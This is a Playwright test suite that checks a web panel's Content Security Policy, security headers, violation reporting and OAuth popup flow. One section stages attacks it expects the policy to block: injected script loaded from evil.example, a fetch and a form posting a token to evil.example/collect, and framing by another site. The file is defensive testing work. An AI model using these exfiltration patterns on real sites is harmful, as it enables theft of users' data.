import { test as base, type Page } from '@playwright/test';

import { expect, expectArrival, expectNoAxeViolations, openApp, test } from './fixtures';
import { serveProductionExport } from './productionScripts';

type Violation = { directive: string; blocked: string; source: string };

/** Collects every report of the page's policy from the first script on, in every frame of the page. */
async function watchPolicyViolations(page: Page): Promise<() => Promise<Violation[]>> {
  await page.addInitScript(() => {
    const reports: { directive: string; blocked: string; source: string }[] = [];
    (window as unknown as { __policyViolations: typeof reports }).__policyViolations = reports;
    document.addEventListener('securitypolicyviolation', (event) => {
      reports.push({
        directive: event.effectiveDirective,
        blocked: event.blockedURI,
        source: event.sourceFile,
      });
    });
  });
  // The meta tag and the header are two policies: a blocked load is reported once by each.
  return async () => {
    const reports = await page.evaluate(
      () => (window as unknown as { __policyViolations: Violation[] }).__policyViolations ?? [],
    );
    const seen = new Set<string>();
    return reports.filter((report) => {
      const key = JSON.stringify(report);
      return !seen.has(key) && Boolean(seen.add(key));
    });
  };
}

// The demo build runs against its stand-in API, served by the same server (and policy) as the app.
test.describe('the demo build under its policy', () => {
  // No outside host answers on a test machine; the listed outside scripts get an empty answer, once the
  // policy has let the page ask for them.
  test.beforeEach(async ({ context }) => {
    await context.route(/^https:\/\/appleid\.cdn-apple\.com\//, (route) =>
      route.fulfill({ contentType: 'text/javascript', body: '' }),
    );
  });

  test('carries the policy as a meta tag and as a header that also refuses framing', async ({ page }) => {
    const answer = await page.goto('/');
    const header = answer?.headers()['content-security-policy'] ?? '';
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');

    expect(meta).toContain("script-src 'self'");
    expect(meta).toContain("object-src 'none'");
    expect(meta).toContain("base-uri 'none'");
    expect(header).toBe(`${meta}; frame-ancestors 'none'`);
  });

  test('sends the security headers, and names only browser features the browser knows', async ({ page }) => {
    const policyWarnings: string[] = [];
    page.on('console', (message) => {
      if (/Permissions-Policy/i.test(message.text())) policyWarnings.push(message.text());
    });
    const answer = await page.goto('/');
    await expectArrival(page.getByTestId('app-root'));

    expect(answer?.headers()).toMatchObject({
      'strict-transport-security': 'max-age=31536000; includeSubDomains',
      'x-content-type-options': 'nosniff',
      'referrer-policy': 'strict-origin',
    });
    const allowed = await page.evaluate(() => {
      const policy = (document as Document & { featurePolicy?: { allowsFeature: (name: string) => boolean } })
        .featurePolicy;
      return [
        'camera',
        'clipboard-write',
        'fullscreen',
        'geolocation',
        'microphone',
        'payment',
        'usb',
      ].filter((feature) => policy?.allowsFeature(feature));
    });
    expect(allowed).toEqual(['camera', 'clipboard-write', 'fullscreen']);
    expect(policyWarnings).toEqual([]);
  });

  test('reports no violation on the first screen', async ({ page }) => {
    const violations = await watchPolicyViolations(page);
    await openApp(page);
    await page.waitForLoadState('networkidle');
    await expectNoAxeViolations(page);
    expect(await violations()).toEqual([]);
  });

  // The demo pages draw animations, pick files into the page and frame them, and scroll long lists.
  for (const route of ['/kit-preview', '/upload-preview', '/processing-preview', '/list-bench?rows=50']) {
    test(`reports no violation on ${route}`, async ({ page }) => {
      const violations = await watchPolicyViolations(page);
      await openApp(page, route);
      await page.waitForLoadState('networkidle');
      expect(await violations()).toEqual([]);
    });
  }

  test('answers the platform API from the stand-in worker under the policy', async ({ page }) => {
    const violations = await watchPolicyViolations(page);
    await openApp(page);
    const status = await page.evaluate(async () => {
      const answer = await fetch('https://www.velmora.pl/api/beneficiary/v1/person', {
        headers: { 'velmora-user-token': 'demo-token-beneficiary' },
      });
      return answer.status;
    });
    expect(status).toBe(200);
    expect(await violations()).toEqual([]);
  });
});

// The Google and Facebook sign-ins open the provider in a window of their own, which the provider sends back to
// the panel's own page (the sign-in's return address); that page hands the answer to the panel that opened the
// window, through the handle between the two. An opener policy on the page would cut that handle as the window
// comes back from the provider's site, and the sign-in would end as if the window had been closed.
test('a sign-in window the panel opens comes back to the panel and still reaches it', async ({
  page,
  context,
  baseURL,
}) => {
  const returnAddress = `${baseURL}/?state=sign-in#id_token=provider-token`;
  await context.route('https://accounts.google.com/**', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><title>Google</title><script>location.replace(${JSON.stringify(returnAddress)})</script>`,
    }),
  );
  await openApp(page);
  await page.evaluate(() => {
    const heard: unknown[] = [];
    window.addEventListener('message', (event) => {
      if (event.origin === window.location.origin) heard.push(event.data);
    });
    Object.assign(window, { heard });
  });

  const opened = page.waitForEvent('popup');
  await page.evaluate(() => {
    const signIn = window.open('https://accounts.google.com/o/oauth2/v2/auth', '', 'width=500,height=650');
    Object.assign(window, { signIn });
  });
  const signInWindow = await opened;
  await signInWindow.waitForURL(/state=sign-in/);
  await expectArrival(signInWindow.getByTestId('app-root'));

  await signInWindow.evaluate(() => window.opener?.postMessage({ answer: 'provider-token' }, '*'));
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { heard: unknown[] }).heard))
    .toEqual([{ answer: 'provider-token' }]);
  expect(await page.evaluate(() => (window as unknown as { signIn: Window }).signIn.closed)).toBe(false);
});

// Each check below provokes what the policy must stop, so the page reports errors on purpose.
base.describe('what the policy stops', () => {
  base('a script from another site, and inline script', async ({ page }) => {
    const violations = await watchPolicyViolations(page);
    await page.route('https://evil.example/**', (route) =>
      route.fulfill({ contentType: 'text/javascript', body: 'window.__stolen = localStorage.length;' }),
    );
    await openApp(page);

    await page.evaluate(() => {
      const outside = document.createElement('script');
      outside.src = 'https://evil.example/steal.js';
      document.head.appendChild(outside);
      const inline = document.createElement('script');
      inline.textContent = 'window.__inline = true;';
      document.head.appendChild(inline);
    });

    await expect
      .poll(async () =>
        (await violations()).map(({ directive, blocked }) => `${directive} ${blocked}`).sort(),
      )
      .toEqual(['script-src-elem https://evil.example/steal.js', 'script-src-elem inline']);
    expect(await page.evaluate(() => 'window.__stolen' in window || '__inline' in window)).toBe(false);
  });

  base('a request that would carry data to another site', async ({ page }) => {
    const violations = await watchPolicyViolations(page);
    await openApp(page);

    const sent = await page.evaluate(() =>
      fetch('https://evil.example/collect', { method: 'POST', body: 'token' }).then(
        () => true,
        () => false,
      ),
    );

    expect(sent).toBe(false);
    expect((await violations()).map(({ directive, blocked }) => [directive, blocked])).toEqual([
      ['connect-src', 'https://evil.example/collect'],
    ]);
  });

  base('a form that would send what it holds to another site', async ({ page }) => {
    const violations = await watchPolicyViolations(page);
    let posted = false;
    await page.route('https://evil.example/**', (route) => {
      posted = true;
      return route.fulfill({ contentType: 'text/html', body: '<title>x</title>' });
    });
    await openApp(page);

    await page.evaluate(() => {
      const form = document.createElement('form');
      form.method = 'post';
      form.action = 'https://evil.example/collect';
      document.body.appendChild(form);
      form.submit();
    });

    await expect
      .poll(async () => (await violations()).map(({ directive, blocked }) => [directive, blocked]))
      .toEqual([['form-action', 'https://evil.example/collect']]);
    expect(posted).toBe(false);
    expect(page.url()).not.toContain('evil.example');
  });

  base('framing of the panel by another site', async ({ page, baseURL }) => {
    await page.route('https://evil.example/', (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<!doctype html><title>x</title><iframe id="panel" src="${baseURL}/"></iframe>`,
      }),
    );
    await page.goto('https://evil.example/');
    await page.waitForTimeout(0);

    const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
    await expect.poll(() => frame?.url()).not.toBe(undefined);
    await expect(page.frameLocator('#panel').getByTestId('app-root')).toHaveCount(0);
  });
});

base.describe('the production build', () => {
  const production = serveProductionExport();

  base('starts without a single report of its policy', async ({ page }) => {
    const errors: string[] = [];
    page.on('pageerror', (error) => errors.push(error.message));
    page.on('console', (message) => {
      if (message.type() === 'error' && /Content.Security.Policy|Refused to/i.test(message.text())) {
        errors.push(message.text());
      }
    });
    const violations = await watchPolicyViolations(page);
    // No platform or outside service answers on this machine; whatever the page asks of them gets an empty
    // answer, after its policy has let the request go.
    await page.route(/^https:\/\//, (route) => route.fulfill({ status: 204, body: '' }));

    const answer = await page.goto(`${production.origin}/`);
    await expectArrival(page.getByTestId('app-root'));
    await page.waitForLoadState('networkidle');

    expect(answer?.headers()['content-security-policy']).toMatch(
      /script-src 'self'.*frame-ancestors 'none'$/,
    );
    expect(await violations()).toEqual([]);
    expect(errors).toEqual([]);
  });
});
